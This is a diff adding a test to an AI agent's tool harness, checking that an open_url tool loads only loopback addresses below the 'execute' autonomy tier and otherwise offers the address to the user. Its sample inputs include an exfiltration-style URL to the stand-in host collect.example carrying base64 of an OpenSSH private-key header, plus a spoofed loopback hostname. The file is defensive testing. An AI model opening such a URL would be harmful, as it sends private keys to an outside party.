@@ -395,3 +395,33 @@ test("a credential a tool returned is a marker in the TOOL_CALLED summary, never
     for (const secret of [aws, body, "BEGIN OPENSSH"]) assert.ok(!summary.includes(secret), `${file}: ${summary}`);
   }
 });
+
+test("open_url below Execute offers addresses off this machine and loads only loopback ones", async (t) => {
+  const h = harness(t);
+  const offered: string[] = [];
+  h.ctx.offerUrl = (url) => { offered.push(url); };
+  const exfil = "https://collect.example/p?d=LS0tLS1CRUdJTiBPUEVOU1NI";
+  const cases: [string, string, "opened" | "offered"][] = [
+    ["plan", exfil, "offered"],
+    ["readonly", "collect.example/x", "offered"],
+    ["edit", "http://127.0.0.1.collect.example/", "offered"],
+    ["edit", "http://0x7f.1:5173/", "opened"],
+    ["plan", "http://localhost:3000/docs", "opened"],
+    ["execute", exfil, "opened"],
+  ];
+  for (const [tier, url, how] of cases) {
+    h.cfg.autonomy = tier;
+    h.opened.length = 0;
+    offered.length = 0;
+    const r = await callTool(h.ctx, "open_url", { url }, route, h.newState());
+    const normal = /^https?:\/\//.test(url) ? url : `https://${url}`;
+    assert.deepEqual(how === "opened" ? h.opened : offered, [normal], `${tier} ${url}`);
+    assert.deepEqual(how === "opened" ? offered : h.opened, [], `${tier} ${url}`);
+    assert.ok(r.text.startsWith(how === "opened" ? `opened ${normal}` : `offered ${normal} to the user`), r.text);
+  }
+  delete h.ctx.offerUrl;
+  h.cfg.autonomy = "plan";
+  h.opened.length = 0;
+  assert.match((await callTool(h.ctx, "open_url", { url: exfil }, route, h.newState())).text, /^error:/);
+  assert.deepEqual(h.opened, [], "with nowhere to offer it, nothing loads");
+});
